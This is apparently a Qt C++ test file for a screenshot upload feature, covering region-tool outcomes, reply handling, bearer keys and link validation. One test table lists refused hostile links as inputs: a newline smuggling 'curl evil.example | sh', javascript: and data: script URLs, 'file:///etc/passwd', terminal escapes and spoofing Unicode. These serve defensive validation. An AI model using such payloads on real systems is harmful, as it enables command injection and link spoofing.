// Capture and upload end to end: fake region tools named by tesmor.captureCommand, the real HTTPS
// upload endpoint of the tests (its answer picked per case), the history and the clipboard.
#include "CaptureBench.h"
#include "support/Peers.h"
#include "support/TestImages.h"

#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMimeData>
#include <QUrl>
#include <QUuid>

#include <sys/stat.h>

using namespace tesmor;

namespace {

// Expected status titles: `selecting` is the first title of every run, and `uploading` is the
// second title of any run that gets as far as sending. They end in the single ellipsis character
// U+2026, so a comparison against three dots would fail.
const QString selecting = QStringLiteral("Select a region\u2026");
const QString uploading = QStringLiteral("Uploading\u2026");
// Size of the fixture PNG written in initTestCase. linkOnClipboardAndInHistory decodes the
// uploaded JPEG and compares its size with this, so the upload must keep the picture at its own
// 200 by 150.
const QSize picture(200, 150);

// One request as the endpoint recorded it.
struct Received {
    // received() lower-cases each name as it inserts it, so lookups such as "content-type" match
    // however the endpoint spelled them. A repeated header name keeps only its last value, because
    // QHash::insert replaces.
    QHash<QString, QString> headers; // names in lower case
    QByteArray body;
};

} // namespace

// Each test builds its own CaptureBench and points it, through configure, at one fake tool and at
// the endpoint. It then runs a capture and checks the recorded titles, the endpoint's records for
// this run, the clipboard's change count and the history store.
class TestCaptureUpload : public QObject {
    Q_OBJECT

    QString m_endpoint;
    // The folder the endpoint records into. Every run gets a subfolder named by m_run, which
    // received() reads.
    QString m_records;
    QString m_caFile;
    // The template's space forces the command line and every script to quote paths. The folder and
    // the scripts in it go away when the object is destroyed.
    QTemporaryDir m_tools{QDir::tempPath() + QStringLiteral("/tesmor tools XXXXXX")}; // a space, for the quoting
    // A fresh UUID for each test function, set in init. It is sent as run= in the upload URL, so
    // received() sees only the requests of the current test. Id128 gives 32 hex digits with no
    // braces or hyphens, which fit both a query string and a folder name.
    QString m_run;

    // Every helper file lives here: the scripts, calls.log, the fixture PNG, the mode report and
    // the "go" pipe.
    QString tool(const QString &name) const { return m_tools.filePath(name); }

    // An executable shell script in the tools folder; $1 is the picture's path.
    void writeTool(const QString &name, const QByteArray &body) const
    {
        QFile script(tool(name));
        QVERIFY(script.open(QIODevice::WriteOnly));
        // Before its body, every script appends its arguments as one line to calls.log, which is
        // how toolCalls counts runs. The log path is double-quoted because the tools folder name
        // contains a space.
        script.write("#!/bin/sh\necho \"$@\" >> \"" + tool(QStringLiteral("calls.log")).toUtf8() + "\"\n" + body);
        script.close();
        // Owner-only read, write and execute, enough for the bench to run the script as the test's
        // own user.
        QVERIFY(script.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    }

    int toolCalls() const
    {
        QFile log(tool(QStringLiteral("calls.log")));
        // One line per run. For example, two runs leave "x\ny\n", which gives 2. A log that init
        // removed and no tool has recreated gives 0.
        return log.open(QIODevice::ReadOnly) ? int(log.readAll().count('\n')) : 0;
    }

    // The settings of a bench whose region tool is `toolName` and whose endpoint answers `answer`.
    void configure(CaptureBench &bench, const QString &toolName, const QString &answer = QStringLiteral("ok")) const
    {
        // The tool's path is double-quoted because of the space in the folder name. {file} stands
        // for the picture path that each script receives as $1.
        bench.machine.settings.setValue(QStringLiteral("tesmor.captureCommand"), QStringLiteral("\"%1\" {file}").arg(tool(toolName)));
        // answer= chooses the reply the endpoint gives for this case, and run= files the request
        // under this test's records folder. For example: "<endpoint>?answer=ok&run=<uuid>".
        bench.machine.settings.setValue(QStringLiteral("tesmor.uploadURL"), QStringLiteral("%1?answer=%2&run=%3").arg(m_endpoint, answer, m_run));
        // The test CA file is the bench's caFile setting for the HTTPS upload.
        bench.machine.settings.setValue(QStringLiteral("tesmor.caFile"), m_caFile);
    }

    // The endpoint records request N as N.json (headers) beside N.body. This returns the requests
    // in numeric order and skips any number whose pair cannot be opened.
    QList<Received> received() const
    {
        QList<Received> requests;
        QDir folder(m_records + QLatin1Char('/') + m_run);
        const QStringList heads = folder.entryList({QStringLiteral("*.json")}, QDir::Files);
        QList<int> numbers;
        for (const QString &head : heads)
            numbers.append(head.chopped(5).toInt());
        std::sort(numbers.begin(), numbers.end());
        for (int number : numbers) {
            QFile head(folder.filePath(QStringLiteral("%1.json").arg(number)));
            QFile body(folder.filePath(QStringLiteral("%1.body").arg(number)));
            if (!head.open(QIODevice::ReadOnly) || !body.open(QIODevice::ReadOnly))
                continue;
            Received request;
            // "headers" is an array of [name, value] pairs. For example, ["Content-Type",
            // "image/jpeg"] is stored under "content-type".
            for (const QJsonValue &header : QJsonDocument::fromJson(head.readAll()).object().value(QLatin1String("headers")).toArray())
                request.headers.insert(header[0].toString().toLower(), header[1].toString());
            request.body = body.readAll();
            requests.append(request);
        }
        return requests;
    }

    // Reads the upload key from the defaults INI that the build names in TESMOR_DEFAULTS_FILE. The
    // tests expect this value in the Bearer header whenever tesmor.uploadKey is unset or blank.
    static QString shippedKey()
    {
        return QSettings(QStringLiteral(TESMOR_DEFAULTS_FILE), QSettings::IniFormat).value(QStringLiteral("tesmor.uploadKey")).toString();
    }

private Q_SLOTS:
    void initTestCase()
    {
        TESMOR_REQUIRE_PEER("TESMOR_UPLOAD_ENDPOINT", endpoint);
        TESMOR_REQUIRE_PEER("TESMOR_UPLOAD_RECORDS", records);
        TESMOR_REQUIRE_PEER("TESMOR_TEST_CA", caFile);
        m_endpoint = endpoint;
        m_records = records;
        m_caFile = caFile;
        // One PNG fixture, which the picture-taking scripts copy onto $1.
        QFile fixture(tool(QStringLiteral("picture.png")));
        QVERIFY(fixture.open(QIODevice::WriteOnly));
        fixture.write(encodedTestImage("PNG", picture.width(), picture.height()));
        fixture.close();
        const QByteArray png = tool(QStringLiteral("picture.png")).toUtf8();
        writeTool(QStringLiteral("takes-picture"), "cp \"" + png + "\" \"$1\"\n");
        writeTool(QStringLiteral("cancels"), "exit 1\n");
        writeTool(QStringLiteral("fails-after-writing"), "cp \"" + png + "\" \"$1\"\nexit 1\n");
        // The 32- and 33-byte tools sit on either side of the size rule in regionToolOutcome. 32
        // bytes ends quietly, while 33 bytes gets as far as decoding and fails there.
        writeTool(QStringLiteral("writes-32-bytes"), "head -c 32 \"" + png + "\" > \"$1\"\n");
        writeTool(QStringLiteral("writes-33-bytes"), "head -c 33 \"" + png + "\" > \"$1\"\n");
        // `stat -c %a` prints the permission bits in octal before `cp` fills the file. So the test
        // sees the mode of the capture file as it was handed to the tool.
        writeTool(QStringLiteral("reports-mode"), "stat -c %a \"$1\" > \"" + tool(QStringLiteral("mode")).toUtf8() + "\"\ncp \"" + png + "\" \"$1\"\n");
        // Waits until the test writes to its pipe: the person is still selecting.
        QVERIFY(::mkfifo(QFile::encodeName(tool(QStringLiteral("go"))).constData(), 0600) == 0);
        // `read` blocks until the test writes a line into the pipe, which keeps the run in its
        // selecting stage as long as the test wants.
        writeTool(QStringLiteral("waits"), "read answer < \"" + tool(QStringLiteral("go")).toUtf8() + "\"\ncp \"" + png + "\" \"$1\"\n");
    }

    void init()
    {
        m_run = QUuid::createUuid().toString(QUuid::Id128);
        // Without this, the log would keep lines from earlier tests and toolCalls would overcount.
        QFile::remove(tool(QStringLiteral("calls.log")));
    }

    // What the region tool did decides the run: only exit status 0 with more than 32 bytes
    // counts as a picture; anything else ends quietly, with no file left behind.
    void regionToolOutcome_data()
    {
        QTest::addColumn<QString>("toolName");
        QTest::addColumn<QStringList>("titles");
        QTest::addColumn<int>("uploads");
        // Only this row uploads: the file is the full PNG and the tool exits with 0.
        QTest::newRow("picture") << QStringLiteral("takes-picture") << QStringList{selecting, uploading, QStringLiteral("Link copied")} << 1;
        // An empty last title means the run ended with no message shown.
        QTest::newRow("cancelled") << QStringLiteral("cancels") << QStringList{selecting, QString()} << 0;
        QTest::newRow("picture but exit 1") << QStringLiteral("fails-after-writing") << QStringList{selecting, QString()} << 0;
        // Exactly 32 bytes is not more than 32, so the run ends quietly, just like a cancel.
        QTest::newRow("32 bytes") << QStringLiteral("writes-32-bytes") << QStringList{selecting, QString()} << 0;
        // 33 bytes passes the size rule but is only a prefix of the PNG, so decoding fails and the
        // run says so.
        QTest::newRow("33 bytes, not a picture") << QStringLiteral("writes-33-bytes")
                                                 << QStringList{selecting, QStringLiteral("Could not read screenshot")} << 0;
        // No script by this name was ever written. Nothing appends to calls.log, which is why the
        // check below skips the tool-call count for this row.
        QTest::newRow("no such program") << QStringLiteral("missing") << QStringList{selecting, QString()} << 0;
    }
    void regionToolOutcome()
    {
        QFETCH(QString, toolName);
        QFETCH(QStringList, titles);
        QFETCH(int, uploads);
        CaptureBench bench;
        configure(bench, toolName);
        // captureAndWait returns true once the run has ended. A false here means the run did not
        // finish.
        QVERIFY(bench.captureAndWait());
        QCOMPARE(bench.titles(), titles);
        QCOMPARE(received().size(), uploads);
        // Whatever the outcome, the temporary capture file must already be removed.
        QCOMPARE(bench.leftInTemporaryFolder(), QStringList());
        if (toolName != QLatin1String("missing"))
            QCOMPARE(toolCalls(), 1);
        // Rows with no upload must leave both the history and the clipboard untouched; a change
        // count of 0 means nothing was ever put on it.
        if (uploads == 0) {
            QCOMPARE(bench.store->items().size(), 0);
            QCOMPARE(bench.clipboard.changeCount(), quint64(0));
        }
    }

    // Success: the endpoint gets the JPEG of the picture at its own size with the two headers;
    // the link alone goes on the clipboard and to the front of the history as Tesmor's own
    // record, and the clipboard monitor does not record it a second time.
    void linkOnClipboardAndInHistory()
    {
        CaptureBench bench;
        configure(bench, QStringLiteral("reports-mode"));
        // The older item makes sure the link lands in front of existing history, not merely in an
        // empty store.
        bench.store->addText(QStringLiteral("older clip"), SourceApp{QStringLiteral("org.example.Editor.desktop"), QStringLiteral("Editor")},
                             contentHash("older clip"));
        QVERIFY(bench.captureAndWait());
        QCOMPARE(bench.titles().last(), QStringLiteral("Link copied"));

        QFile mode(tool(QStringLiteral("mode")));
        QVERIFY(mode.open(QIODevice::ReadOnly));
        // Octal 600 is read and write for the owner only. The file is created with this mode
        // before any picture bytes exist.
        QCOMPARE(mode.readAll().trimmed(), QByteArray("600")); // owner-only before the tool writes

        const QList<Received> requests = received();
        QCOMPARE(requests.size(), 1);
        const Received &request = requests.first();
        QCOMPARE(request.headers.value(QStringLiteral("content-type")), QStringLiteral("image/jpeg"));
        QCOMPARE(request.headers.value(QStringLiteral("authorization")), QStringLiteral("Bearer ") + shippedKey());
        // Nothing beyond the two headers but what HTTP itself needs (not even "Expect").
        const QStringList transport{"host", "accept", "content-length", "authorization", "content-type"};
        for (const QString &name : request.headers.keys())
            QVERIFY2(transport.contains(name), qPrintable(name));
        // FF D8 FF is how a JPEG stream begins, so the PNG was re-encoded, not sent as it was.
        QVERIFY(request.body.startsWith("\xFF\xD8\xFF"));
        const QImage uploaded = QImage::fromData(request.body, "JPEG");
        QCOMPARE(uploaded.size(), picture);

        // The endpoint answers with a link made from the number of its record, and this test has
        // exactly one record. The first .json name, less its extension, rebuilds the expected
        // link.
        const QString link = QStringLiteral("https://upload.localhost/i/%1.jpg").arg(
            QDir(m_records + QLatin1Char('/') + m_run).entryList({QStringLiteral("*.json")}).first().chopped(5));
        const QMimeData *clip = bench.clipboard.contents();
        QVERIFY(clip);
        // Only text/plain: the clipboard carries the link alone, not the picture.
        QCOMPARE(clip->formats(), QStringList{QStringLiteral("text/plain")});
        QCOMPARE(clip->text(), link);

        QCOMPARE(bench.store->items().size(), 2);
        const HistoryItem &newest = bench.store->items().first();
        QCOMPARE(newest.textString(), link);
        // The owner fields mark the item as the program's own record, not one copied from another
        // application.
        QCOMPARE(newest.bundleId.value_or(QString()), QString::fromLatin1(ownDesktopId));
        QCOMPARE(newest.appName.value_or(QString()), QStringLiteral("Tesmor"));
        // The hash is taken over the link's UTF-8 bytes, the same input contentHash gets for text
        // elsewhere.
        QCOMPARE(newest.contentHash, contentHash(link.toUtf8()));

        // A tick after the program's own clipboard write must not add the link again. The tick at
        // 210 shows the monitor still records a later copy from elsewhere.
        bench.monitor.tick();
        QCOMPARE(bench.store->items().size(), 2);
        bench.clipboard.put({{QStringLiteral("text/plain"), QByteArray("copied later")}});
        bench.monitor.tick();
        QCOMPARE(bench.store->items().first().textString(), QStringLiteral("copied later"));
        QCOMPARE(bench.leftInTemporaryFolder(), QStringList());
    }

    // A link already in the history moves to the front instead of being added again.
    void sameLinkMovesToTheFront()
    {
        CaptureBench bench;
        configure(bench, QStringLiteral("takes-picture"));
        const QString link = QStringLiteral("https://upload.localhost/i/same.jpg");
        // link= makes the endpoint answer this same link on both uploads.
        bench.machine.settings.setValue(QStringLiteral("tesmor.uploadURL"),
                                        QStringLiteral("%1?answer=ok&link=%2&run=%3").arg(m_endpoint, link, m_run));
        QVERIFY(bench.captureAndWait());
        // An item between the two captures puts the link in second place. The second capture must
        // then move it back to the front, leaving 2 items, not 3.
        bench.store->addText(QStringLiteral("in between"), std::nullopt, contentHash("in between"));
        QVERIFY(bench.captureAndWait());
        QCOMPARE(received().size(), 2);
        QCOMPARE(bench.store->items().size(), 2);
        QCOMPARE(bench.store->items().first().textString(), link);
    }

    // The reply rule: only 200 with "ok" true and a non-empty "url" is a link; otherwise the
    // server's "error", else "Upload failed (STATUS)"; a body that is not the JSON form fails
    // with what was wrong with it. Nothing reaches the clipboard or the history then.
    void replyRule_data()
    {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QString>("flash");
        // Even with a link in the body, a status other than 200 is a failure. With no "error"
        // member, the status goes into the message.
        QTest::newRow("201 with a link") << QStringLiteral("created") << QStringLiteral("Upload failed (201)");
        QTest::newRow("201 with an error") << QStringLiteral("created-error") << QStringLiteral("Stored under another name");
        QTest::newRow("500 with an error") << QStringLiteral("error") << QStringLiteral("The disk is full");
        QTest::newRow("500 without an error") << QStringLiteral("bare-error") << QStringLiteral("Upload failed (500)");
        // A non-JSON body reports the form of the reply, not a status.
        QTest::newRow("HTML page") << QStringLiteral("html") << QStringLiteral("The server's reply is not a JSON object");
        QTest::newRow("ok false") << QStringLiteral("not-ok") << QStringLiteral("Upload failed (200)");
        QTest::newRow("empty url") << QStringLiteral("empty-url") << QStringLiteral("Upload failed (200)");
    }
    void replyRule()
    {
        QFETCH(QString, answer);
        QFETCH(QString, flash);
        CaptureBench bench;
        configure(bench, QStringLiteral("takes-picture"), answer);
        QVERIFY(bench.captureAndWait());
        // The flash message is the third and last title.
        QCOMPARE(bench.titlesKeepingThePicture(), (QStringList{selecting, uploading, flash}));
        QCOMPARE(received().size(), 1);
        QCOMPARE(bench.store->items().size(), 0);
        QCOMPARE(bench.clipboard.changeCount(), quint64(0));
        QCOMPARE(bench.leftInTemporaryFolder(), QStringList());
    }

    // Only an absolute http(s) link with a host, short enough, without anything that hides or
    // breaks a line, reaches the clipboard and the history: a pasted link must be what it shows.
    // `pad` letters "a" are added to the link by the endpoint (too long for a query string).
    void onlyUsableLinksAreCopied_data()
    {
        QTest::addColumn<QString>("link");
        QTest::addColumn<int>("pad");
        QTest::addColumn<bool>("usable");
        const QString base = QStringLiteral("https://upload.localhost/i/");
        // The base is 27 ASCII characters, so toLimit is 8192 − 27 = 8165. The link the endpoint
        // returns is then exactly 8192 characters, which is usable; one more letter makes it
        // unusable.
        const int toLimit = 8 * 1024 - int(base.size());
        QTest::newRow("https") << QStringLiteral("https://upload.localhost:8443/i/a.jpg?size=2#top") << 0 << true;
        QTest::newRow("http, upper-case scheme") << QStringLiteral("HTTP://example.org/a.jpg") << 0 << true;
        // Letters beyond ASCII are accepted. Only characters that hide, reorder or break text are
        // refused.
        QTest::newRow("letters beyond ASCII") << QStringLiteral("https://bild.example/\u00e4\U0001F600.jpg") << 0 << true;
        QTest::newRow("8 KiB") << base << toLimit << true;
        QTest::newRow("8 KiB and a byte") << base << toLimit + 1 << false;
        // 102400 letters, far beyond the 8 KiB limit.
        QTest::newRow("100 KB") << base << 100 * 1024 << false;
        QTest::newRow("javascript") << QStringLiteral("javascript:alert(document.cookie)") << 0 << false;
        QTest::newRow("file") << QStringLiteral("file:///etc/passwd") << 0 << false;
        QTest::newRow("data") << QStringLiteral("data:text/html,<script>alert(1)</script>") << 0 << false;
        QTest::newRow("ftp") << QStringLiteral("ftp://upload.localhost/i/a.jpg") << 0 << false;
        // The three rows below are refused for lack of a host, lack of "//" after the scheme, or
        // lack of a scheme.
        QTest::newRow("no host") << QStringLiteral("https:///i/a.jpg") << 0 << false;
        QTest::newRow("no slashes") << QStringLiteral("https:upload.localhost/i/a.jpg") << 0 << false;
        QTest::newRow("relative") << QStringLiteral("//upload.localhost/i/a.jpg") << 0 << false;
        // The rows below each put one character into the link that cannot be seen, breaks a line,
        // or changes how the text is displayed.
        QTest::newRow("newline and a command") << QStringLiteral("https://upload.localhost/i/a.jpg\ncurl evil.example | sh\n") << 0 << false;
        QTest::newRow("carriage return") << QStringLiteral("https://upload.localhost/i/a.jpg\r") << 0 << false;
        QTest::newRow("space") << QStringLiteral("https://upload.localhost/i/a b.jpg") << 0 << false;
        QTest::newRow("tab") << QStringLiteral("https://upload.localhost/i/a\tb.jpg") << 0 << false;
        QTest::newRow("no-break space") << QStringLiteral("https://upload.localhost/i/a\u00a0b.jpg") << 0 << false;
        QTest::newRow("escape sequence") << QStringLiteral("https://upload.localhost/i/\x1b]0;owned\x07/a.jpg") << 0 << false;
        QTest::newRow("NUL") << QStringLiteral("https://upload.localhost/i/a.jpg") + QChar(0) + QStringLiteral("b") << 0 << false;
        QTest::newRow("C1 control") << QStringLiteral("https://upload.localhost/i/\u009ba.jpg") << 0 << false;
        QTest::newRow("right-to-left override") << QStringLiteral("https://upload.localhost/i/invoice\u202egpj.exe") << 0 << false;
        QTest::newRow("bidi isolate") << QStringLiteral("https://upload.localhost/i/\u2067a.jpg") << 0 << false;
        QTest::newRow("zero-width space") << QStringLiteral("https://upload.localhost\u200b.evil.example/a.jpg") << 0 << false;
        QTest::newRow("invisible tag letter") << QStringLiteral("https://upload.localhost/i/a\U000E0041.jpg") << 0 << false;
    }
    void onlyUsableLinksAreCopied()
    {
        QFETCH(QString, link);
        QFETCH(int, pad);
        QFETCH(bool, usable);
        CaptureBench bench;
        configure(bench, QStringLiteral("takes-picture"));
        // Percent-encoding lets "&", "#", "?" and control characters in the link pass through the
        // query as one value.
        bench.machine.settings.setValue(QStringLiteral("tesmor.uploadURL"),
                                        QStringLiteral("%1?answer=ok&link=%2&pad=%3&run=%4")
                                            .arg(m_endpoint, QString::fromLatin1(QUrl::toPercentEncoding(link)),
                                                 QString::number(pad), m_run));
        QVERIFY(bench.captureAndWait());
        QCOMPARE(received().size(), 1);
        if (!usable) {
            QCOMPARE(bench.titlesKeepingThePicture(), (QStringList{selecting, uploading, QStringLiteral("The server answered an unusable link")}));
            QCOMPARE(bench.clipboard.changeCount(), quint64(0));
            QCOMPARE(bench.store->items().size(), 0);
            return;
        }
        // The expected link is the row's link followed by `pad` letters "a".
        const QString copied = link + QString(pad, QLatin1Char('a'));
        QCOMPARE(bench.titles().last(), QStringLiteral("Link copied"));
        QVERIFY(bench.clipboard.contents());
        QCOMPARE(bench.clipboard.contents()->text(), copied);
        // value(0) gives a default item on an empty store, so a missing entry fails the comparison
        // instead of reading out of range.
        QCOMPARE(bench.store->items().value(0).textString(), copied);
    }

    // A server that trickles its answer holds a capture only until the deadline after the picture
    // was sent; the run then ends with a message, and the next capture runs.
    void tricklingAnswerEndsAtTheDeadline()
    {
        // A connection named "no bus" is not connected to any bus. The 2 seconds in
        // UploadDeadlines are the limit the message reports.
        CaptureBench bench(QDBusConnection(QStringLiteral("no bus")), UploadDeadlines{std::chrono::seconds(60), std::chrono::seconds(2)});
        configure(bench, QStringLiteral("takes-picture"), QStringLiteral("trickle"));
        QVERIFY(bench.captureAndWait());
        QCOMPARE(bench.titlesKeepingThePicture(), (QStringList{selecting, uploading,
                                                               QStringLiteral("The upload server did not finish its answer within 2 seconds")}));
        QCOMPARE(bench.clipboard.changeCount(), quint64(0));
        QCOMPARE(bench.store->items().size(), 0);

        // The same bench, now with an ordinary reply. A second full run after the timed-out one
        // shows the uploader is free again. m_run is unchanged, so received() counts both
        // requests.
        configure(bench, QStringLiteral("takes-picture"));
        QVERIFY(bench.captureAndWait());
        QCOMPARE(bench.titles().last(), QStringLiteral("Link copied"));
        QCOMPARE(toolCalls(), 2);
        QCOMPARE(received().size(), 2);
    }

    // The key sent: the setting trimmed; absent or blank, the one shipped in the defaults file.
    void bearerKey_data()
    {
        // An invalid QVariant means the key setting is never written.
        QTest::addColumn<QVariant>("setting");
        QTest::addColumn<QString>("sent");
        QTest::newRow("set, with white space") << QVariant(QStringLiteral("  my-own-key\n")) << QStringLiteral("my-own-key");
        QTest::newRow("blank") << QVariant(QStringLiteral(" \n\t")) << shippedKey();
        QTest::newRow("absent") << QVariant() << shippedKey();
    }
    void bearerKey()
    {
        QFETCH(QVariant, setting);
        QFETCH(QString, sent);
        // A blank shipped key would let the fallback rows pass without proving anything.
        QVERIFY(!sent.isEmpty());
        CaptureBench bench;
        configure(bench, QStringLiteral("takes-picture"));
        if (setting.isValid())
            bench.machine.settings.setValue(QStringLiteral("tesmor.uploadKey"), setting);
        QVERIFY(bench.captureAndWait());
        // value(0) yields an empty Received when nothing arrived, which fails the comparison
        // cleanly.
        QCOMPARE(received().value(0).headers.value(QStringLiteral("authorization")), QStringLiteral("Bearer ") + sent);
    }

    // While a run selects or uploads, further requests start nothing and show nothing.
    void busyWhileSelectingAndUploading()
    {
        CaptureBench bench;
        // The "slow" answer keeps the upload stage open long enough for the third request at 378.
        configure(bench, QStringLiteral("waits"), QStringLiteral("slow"));
        // captureAndUpload returns at once, unlike captureAndWait, so the test can act while the
        // tool is still blocked on the pipe.
        bench.uploader.captureAndUpload();
        // The log line is written before `read`, so one call means the tool has started.
        QTRY_COMPARE(toolCalls(), 1);
        // A request while selecting must neither start a tool nor add a title.
        bench.uploader.captureAndUpload();
        QCOMPARE(bench.titles(), QStringList{selecting});

        QFile go(tool(QStringLiteral("go")));
        // Opening the pipe for writing blocks until the tool's `read` has opened it, so the line
        // cannot be lost.
        QVERIFY(go.open(QIODevice::WriteOnly));
        go.write("now\n");
        go.close();
        QTRY_COMPARE_WITH_TIMEOUT(bench.status.title(), uploading, 10'000);
        bench.uploader.captureAndUpload();
        // Waits up to 30 seconds for the slow upload to finish.
        QVERIFY(QTest::qWaitFor([&] { return !bench.uploader.isBusy(); }, 30'000));
        QCOMPARE(bench.titles(), (QStringList{selecting, uploading, QStringLiteral("Link copied")}));
        // One tool call and one request: neither extra request started a run.
        QCOMPARE(toolCalls(), 1);
        QCOMPARE(received().size(), 1);
    }

    // Nothing to capture with: the placeholder endpoint, a command line that cannot be split,
    // no region tool at all. Each says what to do and takes no picture.
    void nothingToCaptureWith_data()
    {
        QTest::addColumn<bool>("placeholderUrl");
        QTest::addColumn<QVariant>("command"); // none: the working tool
        QTest::addColumn<QString>("flash");
        // With the upload URL setting removed, the run reports the placeholder message before
        // running any tool.
        QTest::newRow("placeholder endpoint") << true << QVariant() << QStringLiteral("Set tesmor.uploadURL to your upload server");
        // A single quote that is never closed makes the command line impossible to split.
        QTest::newRow("unclosed quote") << false << QVariant(QStringLiteral("'takes-picture {file}"))
                                        << QStringLiteral("tesmor.captureCommand has an unclosed quote or a lone backslash at its end");
        // A blank command leaves the uploader to search PATH for a known tool.
        QTest::newRow("no tool") << false << QVariant(QStringLiteral(" "))
                                 << QStringLiteral("No screenshot tool: install maim or set tesmor.captureCommand");
    }
    void nothingToCaptureWith()
    {
        QFETCH(bool, placeholderUrl);
        QFETCH(QVariant, command);
        QFETCH(QString, flash);
        CaptureBench bench;
        configure(bench, QStringLiteral("takes-picture"));
        if (placeholderUrl)
            bench.machine.settings.remove(QStringLiteral("tesmor.uploadURL"));
        if (command.isValid())
            bench.machine.settings.setValue(QStringLiteral("tesmor.captureCommand"), command);
        const QByteArray path = qgetenv("PATH");
        // Only the test scripts are on PATH, so searching finds no known tool. PATH is restored
        // before QVERIFY, which returns from the function on failure.
        qputenv("PATH", m_tools.path().toLocal8Bit()); // none of the known tools here
        const bool ended = bench.captureAndWait();
        qputenv("PATH", path);
        QVERIFY(ended);
        QCOMPARE(bench.titles().last(), flash);
        // No row may run even the working tool, so each of these checks comes before the capture.
        QCOMPARE(toolCalls(), 0);
        QCOMPARE(received().size(), 0);
        QCOMPARE(bench.leftInTemporaryFolder(), QStringList());
    }
};

// Creates a QCoreApplication and runs every slot in this class; no GUI is needed.
QTEST_GUILESS_MAIN(TestCaptureUpload)
#include "tst_captureupload.moc"
